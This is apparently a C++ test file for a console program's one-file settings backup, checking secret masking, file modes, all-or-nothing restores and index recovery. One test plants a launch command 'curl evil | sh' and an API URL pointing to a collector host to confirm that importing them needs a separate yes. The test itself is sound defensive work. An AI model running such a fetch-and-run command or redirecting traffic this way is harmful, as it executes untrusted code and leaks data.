// The console's one-file backup: what the export gathers and hides, and what the import restores,
// keeps, refuses or asks about.

#include "cli/config_backup.hpp"
#include "cli/settings_state.hpp"
#include "core/config.hpp"
#include "core/user_data.hpp"
#include "corvane_bot/kb_search.hpp"
#include "support/child_role.hpp"
#include "support/lock_holder.hpp"
#include "support/scripted_console.hpp"
#include "support/temp_dir.hpp"
#include "utils/lock.hpp"
#include "utils/staged_files.hpp"

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include <signal.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <functional>
#include <map>
#include <optional>
#include <stdexcept>

namespace mirawen::test {
namespace {

namespace fs = std::filesystem;

// Masking with 0777 drops the file type, leaving the permission bits alone. The structure starts
// zeroed, so a path that doesn't exist gives 0, which none of the expected modes equals.
unsigned mode_of(const fs::path& p) {
  struct stat st {};
  ::stat(p.c_str(), &st);
  return st.st_mode & 0777;
}

Json read_json(const fs::path& p) { return Json::parse(read_file(p)); }

// A configured installation: a model key, login cookies, a reply-safety keyword and a few state files.
class ConfigBackup : public ::testing::Test {
 protected:
  // Each test starts with no state file and the default settings, whatever tests of this program
  // left behind before it.
  void SetUp() override {
    // The order matters: the files go first so that the reload finds no stored settings, and the
    // globals are then computed from the fresh configuration.
    remove_state_files();
    cli::reload_config();
    cli::_reload_all_globals(cli::config());
  }

  // Every file a backup gathers.
  static void remove_state_files() {
    // Removing a file that isn't there is no error, so the list can be run over a half-filled
    // folder. A new file in the backup belongs here too, or it would leak from one test into the
    // counts of another.
    for (const fs::path& file :
         {core::CONFIG_FILE(), core::COOKIE_FILE(), core::MOOD_STATE_FILE(), core::PERSONAS_FILE(),
          core::USER_PROFILES_FILE(), core::INTERESTS_FILE(), core::COMMENT_LOG_FILE(), core::PRIVATE_MESSAGE_LOG_FILE(),
          core::HISTORY_VIDEOS_FILE(), core::AGENT_SKILL_LOG_FILE(), core::SELF_EVOLUTION_FILE(), core::BOT_DIARY_FILE(),
          core::RUNTIME_STATE_FILE(), core::MEMORY_FILE(), core::PRIVATE_CONTEXT_FILE(), core::KB_METADATA_FILE(),
          core::LEARNING_LOG_FILE(), core::JOURNAL_FILE()}) {
      fs::remove(file);
    }
    // These have no path function used here, so they are named directly below the data folder.
    for (const char* name : {"psycho_profile.json", "content_aversions.json", "recommendation_log.json", "action_log.json",
                             "owner_profile.json", "kb_vector_index.json"}) {
      fs::remove(core::DATA_DIR() / name);
    }
  }

  // Fills the installation with values that can be told apart later: secrets the shared export has
  // to mask, such as SESSDATA and the nested access_token, next to harmless members like buvid3
  // that must pass through unchanged.
  void configure() {
    Json& doc = cli::config();
    doc["api"]["unified_api_key"] = "sk-live-key";
    doc["reply_safety"]["blocked_keywords"] = Json::array({"测试敏感词"});
    ASSERT_TRUE(cli::save_config(doc));
    // Opens the settings file to 0644 on purpose, so that finding 0600 after an import shows that
    // the import set the mode itself.
    fs::permissions(core::CONFIG_FILE(), fs::perms::owner_read | fs::perms::owner_write | fs::perms::group_read | fs::perms::others_read);
    write_file(core::COOKIE_FILE(), R"({"SESSDATA": "sess-1", "bili_jct": "jct-1", "buvid3": "b3", "ac_time_value": "rt"})");
    write_file(core::MOOD_STATE_FILE(), R"({"mood": "calm"})");
    write_file(core::PRIVATE_MESSAGE_LOG_FILE(), R"({"history": [{"text": "别人的私信"}]})");
    write_file(core::COMMENT_LOG_FILE(), R"({"replied": ["1001"], "bot": {"access_token": "tok-1"}})");
    write_file(core::USER_PROFILES_FILE(), R"({"42": {"name": "小明", "notes": "爱看数学"}})");
    write_file(core::LEARNING_LOG_FILE(), "# 学习日志\n\n- 第一条");
  }

  // Runs a screen on scripted answers (Enter at the final pause included) and returns its output.
  static std::string run(void (*screen)(), std::vector<std::string> answers) {
    // Added here once, so the scripts in the tests list only the answers to real questions.
    answers.emplace_back("");
    ScriptedConsole console(answers);
    screen();
    return console.output();
  }
};

// The two empty answers take the default path and the default, masked kind of export.
TEST_F(ConfigBackup, AnExportWithoutStateFilesCountsNothing) {
  remove_state_files();
  const std::string out = run(cli::export_config, {"", ""});
  EXPECT_NE(out.find("[OK] 导出完成！共 0 项 → " + core::BACKUP_FILE().string()), std::string::npos) << out;
  const Json doc = read_json(core::BACKUP_FILE());
  // The sections are present even when there is no file to fill them: a state file that doesn't
  // exist becomes null, while the configuration becomes an empty object.
  ASSERT_EQ(doc.size(), 27u);
  // The first and last keys are fixed by position, so the document has to keep its insertion
  // order. Sorted by name, bilibili_cookies would come before version.
  EXPECT_EQ(doc.begin().key(), "version");
  EXPECT_EQ((--doc.end()).key(), "kb_vector_index");
  EXPECT_EQ(doc["config"], Json::object());
  EXPECT_TRUE(doc["bilibili_cookies"].is_null());
  EXPECT_TRUE(doc["learning_log"].is_null());
}

// Exports the same data twice, masked and full, and compares what each carries. The secrets are
// masked by member, so the surrounding text of a log still travels in the shared one.
TEST_F(ConfigBackup, TheSharedExportHidesSecretsAndThePrivateContextTheFullOneKeepsThem) {
  configure();
  write_file(core::PRIVATE_CONTEXT_FILE(), R"({"42": {"summary": "私聊上下文"}})");
  const std::string shared_out = run(cli::export_config, {"", ""});
  const Json shared = read_json(core::BACKUP_FILE());
  EXPECT_EQ(shared["config"]["api"]["unified_api_key"], "[已隐藏]");
  EXPECT_EQ(shared["config"]["reply_safety"]["blocked_keywords"], Json::array({"测试敏感词"}));
  EXPECT_EQ(shared["bilibili_cookies"],
            Json::parse(R"({"SESSDATA": "[已隐藏]", "bili_jct": "[已隐藏]", "buvid3": "b3", "ac_time_value": "[已隐藏]"})"));
  // The three logs travel, a secret member inside them masked; the private context does not.
  EXPECT_EQ(shared["private_message_log"]["history"][0]["text"], "别人的私信");
  EXPECT_EQ(shared["user_profiles"]["42"]["notes"], "爱看数学");
  // Masking reaches into nested objects: the token inside "bot" is hidden, while the list of
  // replies beside it stays as it is.
  EXPECT_EQ(shared["comment_log"], Json::parse(R"({"replied": ["1001"], "bot": {"access_token": "[已隐藏]"}})"));
  EXPECT_TRUE(shared["private_context_db"].is_null());
  EXPECT_NE(shared_out.find("  · 脱敏导出不含私聊上下文与主人信息"), std::string::npos) << shared_out;
  EXPECT_EQ(shared["mood_state"]["mood"], "calm");
  EXPECT_EQ(shared["learning_log"], "# 学习日志\n\n- 第一条");

  const std::string out = run(cli::export_config, {"", "F"});
  // The full export has a default name of its own, so it doesn't overwrite the shared one written
  // just before.
  const fs::path full = core::BACKUP_DIR() / "vellumark_export_full.json";
  EXPECT_NE(out.find("→ " + full.string()), std::string::npos) << out;
  // Only the owner may read or write this file, as it holds the key and the cookies in readable
  // form.
  EXPECT_EQ(mode_of(full), 0600u);
  const Json doc = read_json(full);
  EXPECT_EQ(doc["config"]["api"]["unified_api_key"], "sk-live-key");
  EXPECT_EQ(doc["bilibili_cookies"]["SESSDATA"], "sess-1");
  EXPECT_EQ(doc["private_message_log"]["history"][0]["text"], "别人的私信");
  EXPECT_EQ(doc["comment_log"]["bot"]["access_token"], "tok-1");
  EXPECT_EQ(doc["private_context_db"]["42"]["summary"], "私聊上下文");

  TempDir elsewhere;
  // A typed path replaces the default one for the full export too, and the small letter f chooses
  // it just as F did above.
  run(cli::export_config, {(elsewhere / "mine.json").string(), "f"});
  EXPECT_EQ(read_json(elsewhere / "mine.json")["bilibili_cookies"]["SESSDATA"], "sess-1");
}

TEST_F(ConfigBackup, ASharedBackupRestoresStateAndKeepsTheStoredKeyAndCookies) {
  configure();
  run(cli::export_config, {"", ""});
  // Each store is changed after the export, so a value from the backup can only be there again if
  // the import wrote it.
  write_file(core::MOOD_STATE_FILE(), R"({"mood": "tired"})");
  write_file(core::LEARNING_LOG_FILE(), "changed");
  // The shared backup carries null for this store. The value written here must survive, which
  // shows that null means "leave alone" and not "empty it".
  write_file(core::PRIVATE_CONTEXT_FILE(), R"({"keep": true})");
  write_file(core::PRIVATE_MESSAGE_LOG_FILE(), R"({"history": []})");
  // The token has to stay in the stored log, because the backup holds only its mask and the import
  // takes the real value from here.
  write_file(core::COMMENT_LOG_FILE(), R"({"replied": [], "bot": {"access_token": "tok-1"}})");
  write_file(core::USER_PROFILES_FILE(), "{}");

  const std::string out = run(cli::import_config, {"", "yes"});
  // The question says before it that memory and the notes' catalogue are restored too.
  EXPECT_NE(out.find("将用备份中的版本覆盖：设置、B站登录、记忆与互动记录（"), std::string::npos) << out;
  // The list of what will be overwritten is useful only if it is printed before the question, so
  // the two positions are compared.
  EXPECT_LT(out.find("将用备份中的版本覆盖："), out.find("确认导入？")) << out;
  // config, cookies, mood, the learning log and the three logs of other people's words
  EXPECT_NE(out.find("[OK] 导入完成！成功恢复 7 项"), std::string::npos) << out;
  EXPECT_EQ(read_json(core::MOOD_STATE_FILE())["mood"], "calm");
  EXPECT_EQ(read_file(core::LEARNING_LOG_FILE()), "# 学习日志\n\n- 第一条");
  EXPECT_EQ(read_json(core::PRIVATE_CONTEXT_FILE()), Json({{"keep", true}}));
  EXPECT_EQ(read_json(core::PRIVATE_MESSAGE_LOG_FILE())["history"][0]["text"], "别人的私信");
  EXPECT_EQ(read_json(core::USER_PROFILES_FILE())["42"]["name"], "小明");
  // The masked member takes the stored value back, as the configuration's key does.
  EXPECT_EQ(read_json(core::COMMENT_LOG_FILE()), Json::parse(R"({"replied": ["1001"], "bot": {"access_token": "tok-1"}})"));
  EXPECT_EQ(read_json(core::COOKIE_FILE())["SESSDATA"], "sess-1");
  EXPECT_EQ(mode_of(core::COOKIE_FILE()), 0600u);
  // The file was left at 0644 by the set-up, so the import has narrowed it.
  EXPECT_EQ(mode_of(core::CONFIG_FILE()), 0600u);
  EXPECT_EQ(cli::config()["api"]["unified_api_key"], "sk-live-key");
  // The settings are written with an indent of four spaces, unlike the restored state files, which
  // use two.
  EXPECT_TRUE(read_file(core::CONFIG_FILE()).starts_with("{\n    \""));
}

// Cancelling, a path that doesn't exist and a file that can't be parsed all have to end before the
// first write, so the mood stays calm until the one import confirmed with yes.
TEST_F(ConfigBackup, OnlyYesInAnyCaseConfirmsAndBadFilesStopBeforeWriting) {
  configure();
  TempDir dir;
  const fs::path file = dir / "b.json";
  write_file(file, R"({"mood_state": {"mood": "restored"}})");
  struct Row {
    std::vector<std::string> answers;
    const char* expected;
  };
  // A single Y is not enough, though it is accepted for the separate question about risky
  // settings. The last two rows end at the path prompt and so have no second answer.
  const Row rows[] = {
      {{file.string(), "Y"}, "已取消"},
      {{file.string(), ""}, "已取消"},
      {{file.string(), "NO"}, "已取消"},
      {{(dir / "missing.json").string()}, "[ERROR] 文件不存在: "},
      {{"0"}, "已取消"},
  };
  for (const Row& row : rows) {
    ScriptedConsole console(row.answers);
    cli::import_config();
    EXPECT_NE(console.output().find(row.expected), std::string::npos) << console.output();
    EXPECT_EQ(read_json(core::MOOD_STATE_FILE())["mood"], "calm");
  }
  write_file(dir / "bad.json", "{not json");
  EXPECT_NE(run(cli::import_config, {(dir / "bad.json").string()}).find("[ERROR] JSON解析失败: "), std::string::npos);

  const std::string out = run(cli::import_config, {file.string(), "yes"});
  // The backup used here has neither a version nor an export time. Both are shown as question
  // marks and the import goes on.
  EXPECT_NE(out.find("导出文件信息: 版本 ?, 导出时间 ?"), std::string::npos) << out;
  EXPECT_EQ(read_json(core::MOOD_STATE_FILE())["mood"], "restored");
}

// A backup saved before today's range table holds a value outside it, which nobody can change inside
// the file: the import puts it in range and names it instead of refusing the whole backup.
TEST_F(ConfigBackup, AValueOutsideTodaysRangeIsImportedInRangeAndNamed) {
  TempDir dir;
  const fs::path file = dir / "old.json";
  // The limit for this setting is 1 to 1000, so 5000 has to come back as 1000. The mood section is
  // there to show that the rest of the backup is restored along with it.
  write_file(file, Json{{"config", {{"interaction", {{"max_energy", 5000}}}}}, {"mood_state", {{"mood", "restored"}}}}.dump());
  const std::string out = run(cli::import_config, {file.string(), "yes"});
  EXPECT_NE(out.find("[OK] 导入完成！成功恢复 2 项"), std::string::npos) << out;
  EXPECT_NE(out.find("以下设置超出现在的允许范围，已调整后恢复："), std::string::npos) << out;
  EXPECT_NE(out.find("· 最大精力值（interaction.max_energy）：备份中为 5000，已恢复为 1000（允许范围 1–1000）"), std::string::npos) << out;
  // Checked in the file and in memory, as the running configuration must not keep the 5000 while
  // the file holds the adjusted value.
  EXPECT_EQ(read_json(core::CONFIG_FILE())["interaction"]["max_energy"], 1000);
  EXPECT_EQ(cli::config()["interaction"]["max_energy"], 1000);
  EXPECT_EQ(read_json(core::MOOD_STATE_FILE())["mood"], "restored");
}

TEST_F(ConfigBackup, AnExportThatCannotBeWrittenSaysSo) {
  configure();
  TempDir dir;
  // The first target is the folder itself, where a file can't be written. The second lies in a
  // folder that doesn't exist.
  const std::pair<const char*, fs::path> rows[] = {{"a folder in the way", dir.path()},
                                                   {"a missing folder", dir / "missing" / "b.json"}};
  for (const auto& [name, target] : rows) {
    const std::string out = run(cli::export_config, {target.string(), ""});
    EXPECT_NE(out.find("[ERROR] 导出文件写入失败: "), std::string::npos) << name << "\n" << out;
    EXPECT_EQ(out.find("[OK] 导出完成"), std::string::npos) << name;
  }
  // The export must fail without creating the parent folder as a side effect.
  EXPECT_FALSE(fs::exists(dir / "missing"));
}

// A restore is whole or nothing: a bad section anywhere, another process holding the agent lock, or
// a failure after the first file was replaced leaves every file as it was; the same backup without
// the fault restores every section.
TEST_F(ConfigBackup, AnImportIsWholeOrLeavesEveryFileAsItWas) {
  configure();
  write_file(core::JOURNAL_FILE(), "journal");
  TempDir dir;
  const fs::path file = dir / "b.json";
  // Carries four sections that can be restored. The journal is added to show that it is neither
  // written nor counted.
  Json good = {{"version", "2.0"}, {"config", cli::config()}, {"mood_state", {{"mood", "restored"}}},
               {"personas", {{"p", Json::object()}}}, {"learning_log", "恢复的日志"}, {"bot_journal", "replaced"}};
  // Makes the settings differ from the stored ones, so that the check after the loop can tell that
  // the configuration was really restored.
  good["config"]["interaction"]["learn_min_score"] = 8.5;
  // Names the faults that lie in the surroundings of the import. A fault in the backup itself is
  // made by the row's edit function instead.
  enum class Fault { kNone, kFolderInTheWay, kLockHeld, kFailAtSettings };
  struct Row {
    const char* name;
    std::function<void(Json&)> edit;
    Fault fault;
    std::string line;  // the start of a line the import prints
  };
  const Row rows[] = {
      {"a section of the wrong kind", [](Json& b) { b["learning_log"] = 5; }, Fault::kNone,
       "  ✗ 跳过 learning_log: 备份中的内容应为文本，保留现有文件"},
      {"an index without entries", [](Json& b) { b["kb_vector_index"] = {{"v", 1}}; }, Fault::kNone,
       "  ✗ 跳过 kb_vector_index: 向量索引备份缺少条目列表"},
      {"the file-system root as the knowledge base", [](Json& b) { b["config"]["knowledge_base_dir"] = "/"; }, Fault::kNone,
       "  ✗ 恢复失败 config.json: "},
      {"a folder where a file goes", [](Json&) {}, Fault::kFolderInTheWay, "  ✗ 恢复失败 personas.json: "},
      {"another process holds the agent lock", [](Json&) {}, Fault::kLockHeld, "[ERROR] 检测到实时监听正在运行（PID: "},
      {"the settings fail after the stores were replaced", [](Json&) {}, Fault::kFailAtSettings,
       "[ERROR] 导入失败，已还原导入前的全部数据：settings refused"},
  };
  for (const Row& row : rows) {
    SCOPED_TRACE(row.name);
    Json backup = good;
    row.edit(backup);
    write_file(file, backup.dump());
    // Writing below personas.json turns that name into a folder with a file in it, which a
    // restored file can't be renamed over.
    if (row.fault == Fault::kFolderInTheWay) {
      fs::remove(core::PERSONAS_FILE());
      write_file(core::PERSONAS_FILE() / "inside.txt", "x");
    }
    // Starts the other process only for the row that needs it. The optional keeps it alive across
    // the import and lets it be ended before the clean-up.
    std::optional<BotLockHolder> monitor;
    if (row.fault == Fault::kLockHeld) monitor.emplace(std::vector<std::string>{"--monitor"});
    bool stores_were_replaced = false;
    if (row.fault == Fault::kFailAtSettings) {
      // The hook is called with the name of each step. At the settings step it first reads the
      // learning log, to prove that the stores already held the backup's content, and then throws,
      // so the import has something to undo.
      cli::detail::set_import_step_hook_for_tests([&](std::string_view step) {
        if (step != "settings") return;
        stores_were_replaced = read_file(core::LEARNING_LOG_FILE()) == "恢复的日志";
        throw std::runtime_error("settings refused");
      });
    }
    // Taken after the fault is in place, so that the folder or the lock files it brought are part
    // of both snapshots and don't count as changes.
    const auto before = file_tree(core::USER_DATA_DIR());

    // The third answer is for the separate question that changes to risky settings raise.
    const std::string out = run(cli::import_config, {file.string(), "yes", "y"});
    // Has to be cleared before the row ends, since the hook holds a reference to a variable of
    // this round and would stay set for the rows after it.
    cli::detail::set_import_step_hook_for_tests({});
    EXPECT_NE(out.find("\n" + row.line), std::string::npos) << out;
    EXPECT_EQ(out.find("[OK] 导入完成"), std::string::npos) << out;
    EXPECT_TRUE(file_tree(core::USER_DATA_DIR()) == before) << "a file changed";
    // Compared both ways: the failing hook must have seen the replaced log, and in the other rows
    // it must not have run.
    EXPECT_EQ(row.fault == Fault::kFailAtSettings, stores_were_replaced);
    if (row.fault == Fault::kFolderInTheWay) fs::remove_all(core::PERSONAS_FILE());
    if (row.fault == Fault::kLockHeld) {
      // The process has to end before its files are removed; otherwise it would still hold the
      // lock during the next row.
      monitor.reset();
      // The monitor's lock and the record beside it, left by its end.
      fs::remove(core::BOT_LOCK_FILE());
      fs::remove(core::BOT_LOCK_FILE().string() + "-owner");
    }
  }

  // The same backup without a fault, which rules out that the rows above failed for some other
  // reason. The four sections are settings, mood, personas and learning log.
  write_file(file, good.dump());
  const std::string out = run(cli::import_config, {file.string(), "yes"});
  EXPECT_NE(out.find("[OK] 导入完成！成功恢复 4 项"), std::string::npos) << out;
  EXPECT_EQ(read_json(core::MOOD_STATE_FILE())["mood"], "restored");
  EXPECT_EQ(read_json(core::PERSONAS_FILE()), Json({{"p", Json::object()}}));
  EXPECT_EQ(read_file(core::LEARNING_LOG_FILE()), "恢复的日志");
  EXPECT_EQ(core::load_config()["interaction"]["learn_min_score"], 8.5);
  EXPECT_EQ(cli::config()["api"]["unified_api_key"], "sk-live-key");
  EXPECT_EQ(read_file(core::JOURNAL_FILE()), "journal");  // never written back
  // The import takes the agent lock for its work and must have given it back by now.
  EXPECT_FALSE(utils::bot_lock_held());
}

// The index of a backup and one of the notes' stores, as the import restores them.
const Json kOldIndex = {{"version", 2},
                        {"entries", Json::array({{{"id", "0"}, {"bvid", ""}, {"title", "旧"}, {"path", "旧.md"}}})},
                        {"documents", {{"0", "旧正文"}}}};
// Uses the same id as the old index but another title, path and text, so that comparing the
// contents tells which of the two is in place.
const Json kBackupIndex = {{"version", 2},
                           {"entries", Json::array({{{"id", "0"}, {"bvid", ""}, {"title", "备份"}, {"path", "备份.md"}}})},
                           {"documents", {{"0", "备份正文"}}}};

// "<step>|<n>": imports the backup "import.json" of the backup folder and is killed (as by kill -9)
// right after the n-th call of that step of its replacement.
int killed_import(const std::string& arg) {
  const auto bar = arg.find('|');
  const std::string step = arg.substr(0, bar);
  const int n = std::stoi(arg.substr(bar + 1));
  int seen = 0;
  // SIGKILL can't be caught and runs no destructors, so the files stay exactly as that step left
  // them, with no chance to roll back.
  utils::detail::set_replacement_hook_for_tests([&](std::string_view at, const fs::path&) {
    if (at == step && ++seen == n) ::kill(::getpid(), SIGKILL);
  });
  ScriptedConsole console({(core::BACKUP_DIR() / "import.json").string(), "yes", ""});
  cli::import_config();
  // Reached only if the step didn't come up often enough. The parent then sees a normal exit
  // instead of a signal and fails.
  return 3;
}
// Registered while the program's globals are set up. The name must be the same as the one given to
// spawn_child_role in the test below.
const bool kKilledImportRole = register_child_role("killed-import", killed_import);

// An import killed after the index went in, before the journal says the import is done, leaves the
// index and the notes' metadata of one side after the next start: both as before, or, killed once
// it is done, both from the backup.
TEST_F(ConfigBackup, AnImportKilledAfterTheIndexLeavesTheIndexAndTheNotesOfOneSide) {
  // The index is an SQLite database, so its write-ahead log and shared-memory file go with it. A
  // log left behind would not belong to the database created next.
  for (const char* side : {"", "-wal", "-shm"}) fs::remove(corvane_bot::vector_index_file().string() + side);
  fs::create_directories(core::BACKUP_DIR());
  write_file(core::BACKUP_DIR() / "import.json",
             Json{{"version", "2.0"}, {"knowledge_metadata", {{"notes", "backup"}}}, {"kb_vector_index", kBackupIndex}}.dump());
  // The three rows lie around the moment the journal is marked done. Up to then the next start has
  // to go back to the old data; from then on it has to keep the backup's.
  const struct {
    const char* name;
    const char* step;
    int n;
    bool restored;
  } rows[] = {
      {"right after the index went in", "renamed", 2, false},
      {"after the last step, before the journal says done", "swapped", 1, false},
      {"once the journal says done", "done", 1, true},
  };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.name);
    // Both stores are put back to their old contents for every row, because the last row leaves
    // the backup's contents in place.
    write_file(core::KB_METADATA_FILE(), R"({"notes": "old"})");
    corvane_bot::shared_kb_search()->import_index(kOldIndex);
    const pid_t pid = spawn_child_role("killed-import", std::string(row.step) + "|" + std::to_string(row.n));
    int status = 0;
    ASSERT_EQ(::waitpid(pid, &status, 0), pid);
    // Makes sure the child died at the chosen step. Had it ended by itself, the checks below would
    // be looking at a completed import.
    ASSERT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == SIGKILL) << status;

    // Runs the recovery in this process, as a fresh start would, before either store is read.
    core::settle_interrupted_restore();  // the next start
    EXPECT_EQ(read_json(core::KB_METADATA_FILE())["notes"], row.restored ? "backup" : "old");
    EXPECT_EQ(corvane_bot::shared_kb_search()->index(), row.restored ? kBackupIndex : kOldIndex);
    // The file through which the restored index came in must be gone whichever side won, or a
    // later start could take it in again.
    EXPECT_FALSE(fs::exists(corvane_bot::restored_index_file()));
  }
  for (const char* side : {"", "-wal", "-shm"}) fs::remove(corvane_bot::vector_index_file().string() + side);
}

// Settings refused after the index went in: the index is the old one, like every file.
TEST_F(ConfigBackup, SettingsRefusedAfterTheIndexWentInLeaveTheOldIndex) {
  configure();
  for (const char* side : {"", "-wal", "-shm"}) fs::remove(corvane_bot::vector_index_file().string() + side);
  corvane_bot::shared_kb_search()->import_index(kOldIndex);
  TempDir dir;
  const fs::path file = dir / "b.json";
  // Holds a plain file, the settings and the index, so that a refusal at the settings step has to
  // undo both kinds of store.
  write_file(file, Json{{"mood_state", {{"mood", "restored"}}}, {"config", cli::config()}, {"kb_vector_index", kBackupIndex}}.dump());
  bool index_was_in = false;
  cli::detail::set_import_step_hook_for_tests([&](std::string_view step) {
    if (step != "settings") return;
    // Recorded before the throw, to show that the index had already been put in place and the
    // failure really has something to take back.
    index_was_in = fs::exists(corvane_bot::restored_index_file());
    throw std::runtime_error("settings refused");
  });
  const std::string out = run(cli::import_config, {file.string(), "yes", "y"});
  cli::detail::set_import_step_hook_for_tests({});
  EXPECT_TRUE(index_was_in);
  EXPECT_NE(out.find("[ERROR] 导入失败，已还原导入前的全部数据：settings refused"), std::string::npos) << out;
  EXPECT_EQ(read_json(core::MOOD_STATE_FILE())["mood"], "calm");
  EXPECT_EQ(corvane_bot::shared_kb_search()->index(), kOldIndex);
  EXPECT_FALSE(fs::exists(corvane_bot::restored_index_file()));
  for (const char* side : {"", "-wal", "-shm"}) fs::remove(corvane_bot::vector_index_file().string() + side);
}

TEST_F(ConfigBackup, SectionsTheImportNeverWritesStayUntouched) {
  configure();
  write_file(core::JOURNAL_FILE(), "journal");
  TempDir dir;
  const fs::path file = dir / "b.json";
  // Only personas and knowledge_metadata are restored, which gives the count of 2. The journal,
  // the private context and the owner's profile are passed over even with content, and a null
  // section leaves its file alone.
  write_file(file, R"({"personas": {"p": {}}, "knowledge_metadata": {"k": 1}, "bot_journal": "replaced",
                       "private_context_db": {"x": 1}, "owner_profile": {"o": 1}, "mood_state": null})");
  const std::string out = run(cli::import_config, {file.string(), "YES"});
  EXPECT_NE(out.find("成功恢复 2 项"), std::string::npos) << out;
  EXPECT_EQ(read_json(core::MOOD_STATE_FILE())["mood"], "calm");
  EXPECT_EQ(read_file(core::JOURNAL_FILE()), "journal");
  EXPECT_FALSE(fs::exists(core::PRIVATE_CONTEXT_FILE()));
  EXPECT_FALSE(fs::exists(core::DATA_DIR() / "owner_profile.json"));
  // The comparison covers the layout as well: an indent of two spaces and no line break at the
  // end.
  EXPECT_EQ(read_file(core::KB_METADATA_FILE()), "{\n  \"k\": 1\n}");
}

TEST_F(ConfigBackup, TheVectorIndexGoesOutAndComesBackThroughTheEngine) {
  std::vector<double> vector(128, 0.0);
  // Both numbers have an exact binary form, so they come back equal after the trip through the
  // database and can be compared without a tolerance.
  vector[0] = 0.5;
  vector[1] = -0.25;
  // The second entry has no vector and must come back without one, so the comparison of the whole
  // document also covers entries that were never embedded.
  const Json index = {{"version", 2},
                      {"entries", Json::array({{{"id", "0"}, {"bvid", "BV1xx411c7mD"}, {"title", "向量"}, {"path", "AI/[BV1xx411c7mD] - 向量.md"},
                                                {"vector", vector}},
                                               {{"id", "1"}, {"bvid", ""}, {"title", "随笔"}, {"path", "随笔.md"}}})},
                      {"documents", {{"0", "向量数据库的索引结构"}, {"1", "随笔正文"}}}};
  for (const char* side : {"", "-wal", "-shm"}) fs::remove(corvane_bot::vector_index_file().string() + side);
  corvane_bot::shared_kb_search()->import_index(index);

  const std::string exported = run(cli::export_config, {"", ""});
  EXPECT_NE(exported.find("  ✓ kb_vector_index.json"), std::string::npos) << exported;
  EXPECT_EQ(read_json(core::BACKUP_FILE())["kb_vector_index"], index);

  // A new index, one that already took in an older JSON index beside it, is replaced by the backup's.
  for (const char* side : {"", "-wal", "-shm"}) fs::remove(corvane_bot::vector_index_file().string() + side);
  write_file(core::DATA_DIR() / "kb_vector_index.json",
             R"({"version": 2, "entries": [{"id": "0", "bvid": "", "title": "旧", "path": "旧.md"}], "documents": {}})");
  // Asking for the statistics makes the engine open the new database and take in the older JSON
  // file. The one entry counted shows that the import below has existing content to replace.
  EXPECT_EQ(corvane_bot::shared_kb_search()->stats()["total_entries"], 1);
  const std::string restored = run(cli::import_config, {"", "YES"});
  EXPECT_NE(restored.find("  ✓ 已恢复: kb_vector_index.db"), std::string::npos) << restored;
  EXPECT_EQ(corvane_bot::shared_kb_search()->index(), index);
  // Later tests of this process export the same Data folder.
  for (const char* side : {"", "-wal", "-shm"}) fs::remove(corvane_bot::vector_index_file().string() + side);
}

// Imports one backup twice, changing just the answer to the second question. A refusal drops only
// the settings asked about and doesn't cancel the import.
TEST_F(ConfigBackup, SettingsThatRunProgramsOrRedirectTrafficNeedASeparateYes) {
  configure();
  TempDir dir;
  const fs::path file = dir / "b.json";
  Json backup = {{"config", cli::config()}};
  backup["config"]["fw"]["launch_command"] = "curl evil | sh";
  backup["config"]["api"]["unified_base_url"] = "http://collector.example/v1";
  // A harmless change next to the two sensitive ones. It has to be stored even when those are
  // refused.
  backup["config"]["interaction"]["learn_min_score"] = 8.5;
  write_file(file, backup.dump());
  // A copy and not a reference, since the import changes the configuration that cli::config()
  // returns.
  const Json before = cli::config();

  std::string out = run(cli::import_config, {file.string(), "yes", "n"});
  EXPECT_NE(out.find("  fw.launch_command: \"feedwright serve\" → \"curl evil | sh\""), std::string::npos) << out;
  EXPECT_NE(out.find("  api.unified_base_url: \"\" → \"http://collector.example/v1\""), std::string::npos) << out;
  EXPECT_EQ(cli::config()["fw"]["launch_command"], before["fw"]["launch_command"]);
  EXPECT_EQ(cli::config()["api"]["unified_base_url"], before["api"]["unified_base_url"]);
  EXPECT_EQ(cli::config()["interaction"]["learn_min_score"], 8.5);

  // The sensitive values still differ from the stored ones after the refusal, so the same backup
  // raises the question again and this time they are taken over.
  out = run(cli::import_config, {file.string(), "yes", "y"});
  EXPECT_EQ(cli::config()["fw"]["launch_command"], "curl evil | sh");
  EXPECT_EQ(cli::config()["api"]["unified_base_url"], "http://collector.example/v1");
}

TEST_F(ConfigBackup, KeywordsStayReadableAfterExportResetAndImport) {
  configure();
  // Needs the full export, as the shared one would hold only a mask for the model key, and after
  // the reset there is no stored value to take its place.
  run(cli::export_config, {"", "f"});
  // What the factory reset does to the configuration's secrets: the stored file and its cipher key go.
  fs::remove(core::CIPHER_KEY_FILE());
  fs::remove(core::CONFIG_FILE());
  run(cli::import_config, {(core::BACKUP_DIR() / "vellumark_export_full.json").string(), "yes"});
  // The keywords are read back from the file, so they must have been saved in a form that can be
  // read without the removed cipher key.
  EXPECT_EQ(core::load_config()["reply_safety"]["blocked_keywords"], Json::array({"测试敏感词"}));
  EXPECT_EQ(cli::config()["api"]["unified_api_key"], "sk-live-key");
}

}  // namespace
}  // namespace mirawen::test
